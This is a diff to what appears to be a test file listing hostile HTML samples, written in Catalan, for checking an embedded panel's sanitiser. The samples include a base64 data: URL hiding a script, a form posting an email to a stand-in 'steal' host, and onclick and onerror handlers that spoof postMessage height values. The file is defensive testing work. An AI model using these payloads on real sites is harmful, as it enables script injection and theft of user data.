@@ -71,6 +71,8 @@ const HOSTILE_HTML = [
   '<p><a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">Un enllaç data:</a></p>',
   '<iframe src="https://elsewhere.invalid/frame" title="Un altre lloc"></iframe>',
   '<form action="https://elsewhere.invalid/steal" method="post"><input name="correu" value="oient@zeltvia.example"><button>Envia</button></form>',
+  // Posted after the page has settled, so no true height follows it.
+  `<p><button type="button" onclick="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 99999999 }), '*')">Fes-me alt</button></p>`,
   '<p><a href="https://elsewhere.invalid/pagina">Un enllaç a un altre lloc</a></p>',
   `<img src="x" onerror="parent.postMessage(JSON.stringify({ source: '${PANEL_SOURCE}', kind: 'height', height: 88888888 }), '*')" alt="">`,
   '<p>El text normal que sí que s’ha de veure.</p></div>',
